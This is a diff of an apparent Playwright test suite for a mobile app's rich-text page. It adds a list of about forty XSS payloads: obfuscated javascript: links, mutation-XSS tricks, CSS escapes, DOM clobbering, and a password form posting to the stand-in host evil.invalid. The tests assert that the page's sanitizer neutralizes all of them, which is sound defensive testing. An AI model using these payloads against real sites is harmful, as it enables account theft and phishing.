@@ -94,29 +94,113 @@ describe('the rich-text page', () => {
     await page.close()
   })
 
-  it('runs nothing of HTML handed in its query, under the content-security policy', async () => {
+  it('is served under a content-security policy', async () => {
     const { page } = await launch()
     const res = await page.goto(`${stack.url}/`)
-    expect(res?.headers()['content-security-policy']).toContain("script-src 'self'")
-    const html = [
-      '<img src="https://x.invalid/a.png" onerror="window.__pwned=1">',
-      '<svg onload="window.__pwned=2"></svg>',
-      '<iframe srcdoc="<script>parent.__pwned=3</script>"></iframe>',
-      '<a id="js" href="javascript:window.__pwned=4">link</a>',
-      '<form><input name="x"><button id="go" formaction="javascript:window.__pwned=5">go</button></form>',
-      '<div id="cover" style="position:fixed;inset:0;z-index:99999">cover</div>',
-      '<p>正文</p>',
-    ].join('')
-    await open(page, `pages/common/richText?html=${encodeURIComponent(html)}`)
-    const box = page.locator(`${top('pages/common/richText')} .kv-text-rich-text`)
-    await box.locator('p').filter({ hasText: '正文' }).waitFor()
-    const url = page.url()
-    await box.getByText('link').click()
-    await box.getByText('go').click()
-    expect(await page.evaluate(() => (window as unknown as { __pwned?: number }).__pwned)).toBeUndefined()
-    expect(page.url()).toBe(url)
-    expect(await box.locator('iframe, svg, form, input, button, [id], [onerror], [style*="position"]').count()).toBe(0)
+    const csp = res?.headers()['content-security-policy'] ?? ''
+    for (const d of ["script-src 'self'", "object-src 'none'", "base-uri 'none'"]) expect(csp).toContain(d)
     await page.close()
+  })
+})
+
+// HTML anyone with a banner or push link can hand the rich-text page. A vector that got through
+// would set window.__pwned, open a dialog, ask evil.invalid for something, or move the app.
+const VECTORS: [string, string][] = [
+  ['onerror', '<img src="https://pics.invalid/a.png" onerror="window.__pwned=1">'],
+  ['onerror on a relative src', '<img src=x onerror=window.__pwned=1>'],
+  ['handlers on text', '<p onclick="window.__pwned=1" onmouseover="window.__pwned=1" onfocus="window.__pwned=1" tabindex=1 autofocus>tap</p>'],
+  ['javascript: link', '<a href="javascript:window.__pwned=1">js</a>'],
+  ['javascript: in mixed case after spaces', '<a href="  JaVaScRiPt:window.__pwned=1">js</a>'],
+  ['javascript: in entities', '<a href="&#106;&#97;vascript&colon;window.__pwned=1">js</a>'],
+  ['javascript: split by a tab', '<a href="java&#x09;script:window.__pwned=1">js</a>'],
+  ['data: link', '<a href="data:text/html,<script>alert(1)</script>">data</a>'],
+  ['data: pictures', '<img src="data:image/svg+xml,%3Csvg xmlns=%22http://www.w3.org/2000/svg%22 onload=%22alert(1)%22/%3E" data-flag="1"><img src="data:image/png;base64,iVBORw0KGgo=">'],
+  ['javascript: around a data-flag picture', '<a href="javascript:window.__pwned=1"><img src="https://pics.invalid/a.png" data-flag="1"></a>'],
+  ['svg onload', '<svg onload="window.__pwned=1"><circle r="40"/></svg>'],
+  ['svg animate of href', '<svg><a><animate attributeName="href" values="javascript:window.__pwned=1"/><text y="20">x</text></a></svg>'],
+  ['style inside svg', '<svg><style><img src=x onerror=window.__pwned=1></style></svg>'],
+  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=1">'],
+  ['nested forms in math', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=window.__pwned=1>'],
+  ['noscript', '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">'],
+  ['template', '<template><img src=x onerror="window.__pwned=1"></template>'],
+  ['comment breakout', '<!--<img src="--><img src=x onerror=window.__pwned=1>-->'],
+  ['cdata in svg', '<svg><![CDATA[><img src=x onerror=window.__pwned=1>]]></svg>'],
+  ['xmp', '<xmp><img src=x onerror=window.__pwned=1></xmp>'],
+  ['script', '<script>window.__pwned=1</script><script src="https://evil.invalid/x.js"></script>'],
+  ['iframe srcdoc', '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>'],
+  ['iframe and frame src', '<iframe src="https://evil.invalid/"></iframe><frameset><frame src="https://evil.invalid/">'],
+  ['object and embed', '<object data="https://evil.invalid/x.swf"></object><embed src="https://evil.invalid/x.swf">'],
+  ['base', '<base href="https://evil.invalid/"><a href="x">rel</a><img src="y.png">'],
+  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.invalid/">'],
+  ['style sheet', '<style>@import url(https://evil.invalid/a.css); .rt-page{display:none}</style>'],
+  ['linked sheet and prefetch', '<link rel="stylesheet" href="https://evil.invalid/x.css"><link rel="prefetch" href="https://evil.invalid/p">'],
+  ['fixed overlay', '<div style="position:fixed;inset:0;z-index:99999;background:red">overlay</div>'],
+  ['style url()', '<p style="background-image:url(https://evil.invalid/t.gif);color:red">bg</p><p style="background-color:red;background:url(https://evil.invalid/u)">bg2</p>'],
+  ['style escapes', '<p style="color:red\\;position:fixed;top:0">e1</p><p style="width:expression(alert(1))">e2</p><p style="color:red;&#x70;osition:fixed">e3</p>'],
+  ['huge box pulled up by negative margins', '<div style="display:block;width:5000px;height:5000px;margin:-3000px;background-color:red">big</div>'],
+  ['form', '<form action="https://evil.invalid/steal"><input name="password" autofocus><button>go</button><button formaction="javascript:window.__pwned=1">go2</button></form>'],
+  ['textarea and select', '<textarea autofocus onfocus="window.__pwned=1">t</textarea><select onfocus="window.__pwned=1"><option>o</option></select>'],
+  ['details ontoggle', '<details open ontoggle="window.__pwned=1"><summary>s</summary>d</details>'],
+  ['DOM clobbering and kit classes', '<img id="app" name="rq" src="https://pics.invalid/a.png"><a id="location" name="cn" href="https://pics.invalid/">clob</a><p class="van-overlay rt-page">kit</p>'],
+  ['a plain outside link with target and ping', '<a href="https://evil.invalid/" target="_blank" ping="https://evil.invalid/ping">blank</a>'],
+  ['protocol-relative addresses', '<a href="//evil.invalid/">pr</a><img src="//evil.invalid/a.png">'],
+  ['srcset, video and audio', '<img srcset="https://evil.invalid/a.png 1x"><video src="https://evil.invalid/v.mp4" autoplay></video><audio src="https://evil.invalid/a.mp3" autoplay></audio>'],
+  ['a state-changing API path', '<a href="/index.php/base/user/api/User/destory">api</a><img src="/index.php/base/user/api/User/destory">'],
+  ['a page path into the web view', '<a href="/pages/common/webview?url=javascript:window.__pwned=1">page</a>'],
+]
+
+describe('rich text in Chromium', () => {
+  const RT = 'pages/common/richText'
+  let page: Page
+  const seen = { evil: [] as string[], dialogs: [] as string[], popups: 0 }
+  beforeAll(async () => {
+    const phone = await stack.phone()
+    page = phone.page
+    phone.context.on('page', () => void seen.popups++)
+    page.on('request', (r) => {
+      if (/evil\.invalid|destory/.test(r.url())) seen.evil.push(r.url())
+    })
+    page.on('dialog', (d) => {
+      seen.dialogs.push(d.message())
+      void d.dismiss()
+    })
+  })
+
+  it.each(VECTORS)('%s runs nothing and moves nothing', async (_name, html) => {
+    Object.assign(seen, { evil: [], dialogs: [], popups: 0 })
+    await open(page, `${RT}?html=${encodeURIComponent(`<p>正文</p>${html}`)}`)
+    const box = page.locator(`${top(RT)} .kv-text-rich-text`)
+    await box.waitFor({ state: 'attached' })
+    const url = page.url()
+    // Every element is activated as a tap would: links, buttons, summaries, pictures.
+    const report = await page.evaluate(async (sel) => {
+      const root = document.querySelector(sel)!
+      const banned = /^(script|style|iframe|frame|frameset|svg|math|base|form|input|button|textarea|select|option|object|embed|meta|link|template|noscript|video|audio|details|xmp)$/i
+      const bad: string[] = []
+      for (const el of Array.from(root.querySelectorAll('*'))) {
+        if (banned.test(el.tagName)) bad.push(el.tagName)
+        for (const a of Array.from(el.attributes)) {
+          if (/^on|^(id|name|class|srcdoc|srcset|formaction|target|ping|tabindex|autofocus)$/i.test(a.name)) bad.push(a.name)
+          if ((a.name === 'href' || a.name === 'src') && !/^https?:\/\//.test(a.value)) bad.push(`${a.name}=${a.value}`)
+          if (a.name === 'style' && /position|z-index|url\(|expression/i.test(a.value)) bad.push(a.value)
+        }
+      }
+      for (const el of Array.from(root.querySelectorAll('*'))) (el as HTMLElement).click?.()
+      await new Promise((r) => setTimeout(r, 400))
+      // Nothing the HTML drew may reach over the title bar.
+      const atTitle = document.elementFromPoint(195, 20)
+      return {
+        bad,
+        pwned: (window as unknown as { __pwned?: unknown }).__pwned,
+        coversTitle: !!atTitle && root.contains(atTitle),
+        pages: Array.from(document.querySelectorAll('.rt-page')).map((p) => p.getAttribute('data-route')),
+      }
+    }, `${top(RT)} .kv-text-rich-text`)
+    await page.waitForLoadState('networkidle')
+    expect(report).toEqual({ bad: [], pwned: undefined, coversTitle: false, pages: [RT] })
+    expect(seen).toEqual({ evil: [], dialogs: [], popups: 0 })
+    expect(page.url()).toBe(url)
+    expect(await box.locator('p').filter({ hasText: '正文' }).count()).toBe(1)
   })
 })
 
